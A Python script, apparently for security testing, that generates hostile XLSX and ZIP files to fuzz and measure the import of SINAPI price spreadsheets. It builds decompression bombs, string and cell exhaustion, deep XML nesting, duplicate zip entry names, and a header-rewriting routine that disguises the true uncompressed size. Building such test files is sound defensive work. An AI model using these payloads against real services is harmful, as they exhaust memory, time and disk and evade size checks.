#!/usr/bin/env python3
"""Planilhas hostis: arquivos pequenos que, lidos sem limites, esgotam memória, tempo ou disco.

Duas escalas da mesma forma:
  semente  pequenas, para fuzz/corpus/xlsx (o primeiro byte par diz ao alvo que o resto é o zip inteiro);
  real     do tamanho medido na revisão de segurança, para medir a importação antes e depois.

Uso: gerar_planilhas_hostis.py {semente|real} PASTA [FORMA...]
Com MENTIR=1 no ambiente, cada entrada declara o tamanho comprimido como o descomprimido.
"""

import os
import sys
import zipfile
import zlib

NS = 'xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"'
NS_R = 'xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"'
REL = "http://schemas.openxmlformats.org/officeDocument/2006/relationships"
ABAS_SINAPI = ["ISD", "ICD", "ISE", "CSD", "CCD", "CSE", "Analítico"]
UFS = ("AC AL AM AP BA CE DF ES GO MA MG MS MT PA PB PE PI PR RJ RN RO RR RS SC SE SP TO").split()


def coluna(n):
    s = ""
    n += 1
    while n:
        n, r = divmod(n - 1, 26)
        s = chr(65 + r) + s
    return s


def raiz():
    return (f'<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/'
            f'relationships"><Relationship Id="rId1" Type="{REL}/officeDocument" Target="xl/workbook.xml"/>'
            f"</Relationships>")


def pasta(abas, alvos, textos=True):
    """workbook.xml e suas relações; alvos[i] é a parte da aba i."""
    folhas = "".join(f'<sheet name="{a}" sheetId="{i + 1}" r:id="rId{i + 1}"/>' for i, a in enumerate(abas))
    wb = f'<?xml version="1.0"?><workbook {NS} {NS_R}><sheets>{folhas}</sheets></workbook>'
    rels = "".join(f'<Relationship Id="rId{i + 1}" Type="{REL}/worksheet" Target="{alvo}"/>'
                   for i, alvo in enumerate(alvos))
    if textos:
        rels += f'<Relationship Id="rIdS" Type="{REL}/sharedStrings" Target="sharedStrings.xml"/>'
    rels = ('<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/'
            f'relationships">{rels}</Relationships>')
    return wb, rels


def aba(linhas, depois=""):
    return f"<worksheet {NS}><sheetData>{linhas}</sheetData>{depois}</worksheet>"


def em_linha(ref, texto):
    return f'<c r="{ref}" t="inlineStr"><is><t>{texto}</t></is></c>'


def cabecalho_insumos(r=1):
    cel = [em_linha(f"A{r}", "Código do Insumo"), em_linha(f"B{r}", "Descrição do Insumo"),
           em_linha(f"C{r}", "Unidade")]
    cel += [em_linha(f"{coluna(3 + i)}{r}", uf) for i, uf in enumerate(UFS)]
    return f'<row r="{r}">{"".join(cel)}</row>'


def cabecalho_composicoes(r=1):
    cel = [em_linha(f"A{r}", "Código da Composição"), em_linha(f"B{r}", "Descrição"),
           em_linha(f"C{r}", "Unidade")]
    cel += [em_linha(f"{coluna(3 + i)}{r}", uf) for i, uf in enumerate(UFS)]
    return f'<row r="{r}">{"".join(cel)}</row>'


def cabecalho_analitico(r=1):
    nomes = ["Código da Composição", "Tipo Item", "Código do Item", "Descrição", "Unidade", "Coeficiente"]
    return f'<row r="{r}">{"".join(em_linha(f"{coluna(i)}{r}", n) for i, n in enumerate(nomes))}</row>'


def abas_validas():
    """As partes das abas do SINAPI com cabeçalho e uma linha cada, para a importação chegar ao fim."""
    uma_ins = '<row r="2"><c r="A2"><v>370</v></c>' + em_linha("B2", "AREIA") + em_linha("C2", "M3") + \
        '<c r="D2"><v>100</v></c></row>'
    uma_comp = '<row r="2"><c r="A2"><v>87292</v></c>' + em_linha("B2", "ARGAMASSA") + em_linha("C2", "M3") + \
        '<c r="D2"><v>500</v></c></row>'
    uma_ana = '<row r="2"><c r="A2"><v>87292</v></c><c r="C2"><v>370</v></c>' + em_linha("B2", "INSUMO") + \
        em_linha("D2", "AREIA") + em_linha("E2", "M3") + '<c r="F2"><v>1.1</v></c></row>'
    return {
        "ISD": aba(cabecalho_insumos() + uma_ins), "ICD": aba(cabecalho_insumos() + uma_ins),
        "ISE": aba(cabecalho_insumos() + uma_ins), "CSD": aba(cabecalho_composicoes() + uma_comp),
        "CCD": aba(cabecalho_composicoes() + uma_comp), "CSE": aba(cabecalho_composicoes() + uma_comp),
        "Analítico": aba(cabecalho_analitico() + uma_ana),
    }


class Pacote:
    """Um .xlsx escrito parte a parte; partes grandes vêm de geradores de blocos, nunca inteiras na memória."""

    def __init__(self, caminho):
        self.zip = zipfile.ZipFile(caminho, "w", zipfile.ZIP_DEFLATED, compresslevel=9)

    def parte(self, nome, conteudo):
        blocos = [conteudo] if isinstance(conteudo, (str, bytes)) else conteudo
        with self.zip.open(entrada(nome), "w") as f:
            for b in blocos:
                f.write(b.encode() if isinstance(b, str) else b)

    def fechar(self):
        self.zip.close()


def planilha(caminho, partes_abas, textos=None, abas=None, alvos=None):
    """Planilha com as abas do SINAPI; partes_abas: nome da aba -> conteúdo (ou blocos)."""
    abas = abas or ABAS_SINAPI
    alvos = alvos or [f"worksheets/sheet{i + 1}.xml" for i in range(len(abas))]
    p = Pacote(caminho)
    p.parte("_rels/.rels", raiz())
    wb, rels = pasta(abas, alvos, textos is not None)
    p.parte("xl/workbook.xml", wb)
    p.parte("xl/_rels/workbook.xml.rels", rels)
    feitas = set()
    for a, alvo in zip(abas, alvos):
        if alvo in feitas:
            continue
        feitas.add(alvo)
        p.parte("xl/" + alvo, partes_abas.get(a, aba("")))
    if textos is not None:
        p.parte("xl/sharedStrings.xml", textos)
    p.fechar()


def entrada(nome):
    """Entrada comprimida com deflate no nível máximo (o ZipInfo vem sem compressão)."""
    info = zipfile.ZipInfo(nome, date_time=(2025, 1, 1, 0, 0, 0))
    info.compress_type = zipfile.ZIP_DEFLATED
    info._compresslevel = 9
    return info


def repetir(texto, vezes, bloco=1 << 16):
    """Blocos de texto repetido sem montar o todo."""
    b = texto * max(1, bloco // max(1, len(texto)))
    por_bloco = len(b) // len(texto)
    while vezes > 0:
        n = min(vezes, por_bloco)
        yield b if n == por_bloco else texto * n
        vezes -= n


# ---- As formas ----

def abas_na_mesma_parte(caminho, grande):
    # Sete abas apontam para uma só parte que infla a `grande` bytes de espaços dentro de sheetData.
    corpo = [f"<worksheet {NS}><sheetData>", cabecalho_insumos()]
    corpo += repetir(" ", grande)
    corpo += ["</sheetData></worksheet>"]
    planilha(caminho, {"ISD": corpo}, alvos=["worksheets/sheet1.xml"] * len(ABAS_SINAPI))


def zip_com_planilha_gigante(caminho, grande):
    # Um .zip cuja planilha interna infla a `grande` bytes de zeros.
    with zipfile.ZipFile(caminho, "w", zipfile.ZIP_DEFLATED, compresslevel=9) as z:
        with z.open(entrada("SINAPI_Referência_2025_01.xlsx"), "w", force_zip64=grande >= zipfile.ZIP64_LIMIT) as f:
            for b in repetir("\0", grande, 1 << 20):
                f.write(b.encode())


def textos_vazios(caminho, quantos):
    textos = [f'<sst {NS}>'] + list(repetir("<si/>", quantos)) + ["</sst>"]
    partes = abas_validas()
    planilha(caminho, partes, textos=textos)


def celulas_texto_grande(caminho, tamanho, celulas):
    textos = f'<sst {NS}><si><t>{"A" * tamanho}</t></si></sst>'
    linha = '<row r="2">' + "".join(f'<c r="{coluna(i)}2" t="s"><v>0</v></c>' for i in range(celulas)) + "</row>"
    partes = abas_validas()
    partes["ISD"] = aba(cabecalho_insumos() + linha)
    planilha(caminho, partes, textos=textos)


def mescla_gigante(caminho, tamanho):
    linha = '<row r="1">' + em_linha("A1", "B" * tamanho) + "</row>"
    partes = abas_validas()
    partes["ISD"] = aba(linha, '<mergeCells count="1"><mergeCell ref="A1:XFD64"/></mergeCells>')
    planilha(caminho, partes)


def linhas_repetidas(caminho, quantas):
    partes = abas_validas()
    partes["ISD"] = [f"<worksheet {NS}><sheetData>"] + \
        list(repetir('<row r="1"><c r="XFD1"><v>1</v></c></row>', quantas)) + ["</sheetData></worksheet>"]
    planilha(caminho, partes)


def linhas_ate_xfd(caminho, quantas):
    def linhas():
        yield f"<worksheet {NS}><sheetData>" + cabecalho_insumos()
        bloco = []
        for r in range(2, quantas + 1):
            bloco.append(f'<row r="{r}"><c r="XFD{r}"><v>1</v></c></row>')
            if len(bloco) == 4096:
                yield "".join(bloco)
                bloco = []
        yield "".join(bloco) + "</sheetData></worksheet>"
    partes = abas_validas()
    partes["ISD"] = linhas()
    planilha(caminho, partes)


def descricao_grande(caminho, tamanho, insumos):
    # Muitos insumos com a mesma descrição enorme, por um texto compartilhado só; letras sem padrão, para
    # a razão de compressão não a denunciar.
    import random
    sorteio = random.Random(24)
    texto = "".join(sorteio.choice("ABCDEFGHIJKLMNOPQRSTUVWXYZ ") for _ in range(tamanho))
    textos = f'<sst {NS}><si><t>{texto}</t></si></sst>'
    linhas = "".join(f'<row r="{r}"><c r="A{r}"><v>{1000 + r}</v></c><c r="B{r}" t="s"><v>0</v></c>' +
                     em_linha(f"C{r}", "M3") + f'<c r="D{r}"><v>10</v></c></row>' for r in range(2, insumos + 2))
    partes = abas_validas()
    partes["ISD"] = aba(cabecalho_insumos() + linhas)
    planilha(caminho, partes, textos=textos)


def aninhamento(caminho, fundo):
    partes = abas_validas()
    partes["ISD"] = [f"<worksheet {NS}><sheetData>"] + list(repetir("<a>", fundo)) + \
        list(repetir("</a>", fundo)) + ["</sheetData></worksheet>"]
    planilha(caminho, partes)


def nomes_duplicados(caminho, so_caixa):
    # Duas entradas com o nome da aba: a primeira inofensiva, a segunda outra coisa. Programas diferentes
    # leem entradas diferentes.
    partes = abas_validas()
    with zipfile.ZipFile(caminho, "w", zipfile.ZIP_DEFLATED) as z:
        z.writestr(entrada("_rels/.rels"), raiz())
        wb, rels = pasta(ABAS_SINAPI, [f"worksheets/sheet{i + 1}.xml" for i in range(len(ABAS_SINAPI))], False)
        z.writestr(entrada("xl/workbook.xml"), wb)
        z.writestr(entrada("xl/_rels/workbook.xml.rels"), rels)
        for i, a in enumerate(ABAS_SINAPI):
            z.writestr(entrada(f"xl/worksheets/sheet{i + 1}.xml"), partes[a])
        outro = "xl/Worksheets/Sheet1.xml" if so_caixa else "xl/worksheets/sheet1.xml"
        import warnings
        with warnings.catch_warnings():
            warnings.simplefilter("ignore")
            z.writestr(entrada(outro), aba(cabecalho_insumos() + '<row r="2"><c r="A2"><v>999</v></c></row>'))


def mentir(caminho):
    """Faz cada entrada declarar, nos cabeçalhos local e central, o tamanho comprimido como descomprimido:
    quem confia no tamanho declarado não vê a bomba. Falso quando não havia o que mudar."""
    import struct
    with zipfile.ZipFile(caminho) as z:
        infos, pos = z.infolist(), z.start_dir
    with open(caminho, "rb") as f:
        d = bytearray(f.read())
    original = bytes(d)
    for info in infos:
        assert d[pos:pos + 4] == b"PK\1\2"
        n, m, k = struct.unpack_from("<HHH", d, pos + 28)
        comp = struct.unpack_from("<I", d, pos + 20)[0]
        if comp != 0xFFFFFFFF and struct.unpack_from("<I", d, info.header_offset + 22)[0] != 0xFFFFFFFF:
            struct.pack_into("<I", d, pos + 24, comp)
            struct.pack_into("<I", d, info.header_offset + 22, comp)
        pos += 46 + n + m + k
    with open(caminho, "wb") as f:
        f.write(d)
    return d != original


MiB = 1 << 20
FORMAS = {
    # nome: (gerar(caminho, escala real?), extensão)
    "abas-mesma-parte": (lambda c, r: abas_na_mesma_parte(c, (1 << 30) if r else 8 * MiB), ".xlsx"),
    "zip-planilha-gigante": (lambda c, r: zip_com_planilha_gigante(c, (4 << 30) if r else 16 * MiB), ".zip"),
    "zip-planilha-2-gib-mente": (lambda c, r: (zip_com_planilha_gigante(c, (2 << 30) - 1 if r else 16 * MiB),
                                              mentir(c)), ".zip"),
    "textos-vazios": (lambda c, r: textos_vazios(c, 100_000_000 if r else 2_000_000), ".xlsx"),
    "celulas-texto-grande": (lambda c, r: celulas_texto_grande(c, MiB, 4000 if r else 400), ".xlsx"),
    "mescla-gigante": (lambda c, r: mescla_gigante(c, 64 * 1024), ".xlsx"),
    "linhas-repetidas": (lambda c, r: linhas_repetidas(c, 20_000 if r else 2_000), ".xlsx"),
    "linhas-ate-xfd": (lambda c, r: linhas_ate_xfd(c, 1_000_000 if r else 6_000), ".xlsx"),
    "descricao-grande": (lambda c, r: descricao_grande(c, MiB if r else 32 * 1024, 500 if r else 50), ".xlsx"),
    "descricao-8-kib": (lambda c, r: descricao_grande(c, 8 * 1024, 500 if r else 50), ".xlsx"),
    "aninhamento": (lambda c, r: aninhamento(c, 10_000_000 if r else 1_000_000), ".xlsx"),
    "nomes-duplicados": (lambda c, r: nomes_duplicados(c, False), ".xlsx"),
    "nomes-duplicados-caixa": (lambda c, r: nomes_duplicados(c, True), ".xlsx"),
}


# As mesmas formas só em XML, para o modo do alvo em que a entrada vira a aba e os textos compartilhados
# (primeiro byte ímpar; aba e textos separados por "\n====\n"): as mutações não passam pelo CRC do zip.
FORMAS_XML = {
    "xml-linhas-repetidas": (aba('<row r="1"><c r="XFD1"><v>1</v></c></row>' * 500), ""),
    "xml-linhas-ate-xfd": (aba("".join(f'<row r="{r}"><c r="XFD{r}"><v>1</v></c></row>' for r in range(1, 500))), ""),
    "xml-mescla-gigante": (aba('<row r="1">' + em_linha("A1", "B" * 4096) + '<c r="C1"/></row><row r="2"/>',
                               '<mergeCells><mergeCell ref="A1:XFD64"/></mergeCells>'), ""),
    "xml-aninhamento": (aba("<a>" * 5000 + "</a>" * 5000), ""),
    "xml-textos-vazios": (aba('<row r="1"><c t="s"><v>9999</v></c></row>'), f"<sst {NS}>" + "<si/>" * 10000 + "</sst>"),
    "xml-celulas-texto-grande": (aba('<row r="1">' + '<c t="s"><v>0</v></c>' * 2000 + "</row>"),
                                 f'<sst {NS}><si><t>{"A" * 16384}</t></si></sst>'),
    "xml-linha-que-volta": (aba('<row r="5"><c r="A5"><v>1</v></c></row><row r="3"/><row/>'), ""),
}


def main():
    if len(sys.argv) < 3 or sys.argv[1] not in ("semente", "real"):
        sys.exit(__doc__)
    real = sys.argv[1] == "real"
    destino = sys.argv[2]
    os.makedirs(destino, exist_ok=True)
    for nome, (gerar, ext) in FORMAS.items():
        if sys.argv[3:] and nome not in sys.argv[3:]:
            continue
        if real:
            caminho = os.path.join(destino, f"SINAPI_Referência_2025_01-{nome}{ext}")
            gerar(caminho, True)
            if os.environ.get("MENTIR") and not nome.endswith("mente") and not mentir(caminho):
                os.remove(caminho)  # zip64: o tamanho fica no campo extra, nada a mentir aqui
                continue
        else:
            temp = os.path.join(destino, nome + ".tmp")
            gerar(temp, False)
            with open(temp, "rb") as f:
                dados = f.read()
            os.remove(temp)
            # O primeiro byte par: o alvo lê o resto como o pacote inteiro.
            with open(os.path.join(destino, "hostil-" + nome), "wb") as f:
                f.write(b"\0" + dados)
            caminho = os.path.join(destino, "hostil-" + nome)
        print(f"{os.path.basename(caminho)}: {os.path.getsize(caminho)} bytes")
    if not real:
        for nome, (folha, textos) in FORMAS_XML.items():
            if sys.argv[3:] and nome not in sys.argv[3:]:
                continue
            caminho = os.path.join(destino, "hostil-" + nome)
            with open(caminho, "wb") as f:
                f.write(b"\1" + folha.encode() + (b"\n====\n" + textos.encode() if textos else b""))
            print(f"{os.path.basename(caminho)}: {os.path.getsize(caminho)} bytes")


if __name__ == "__main__":
    main()
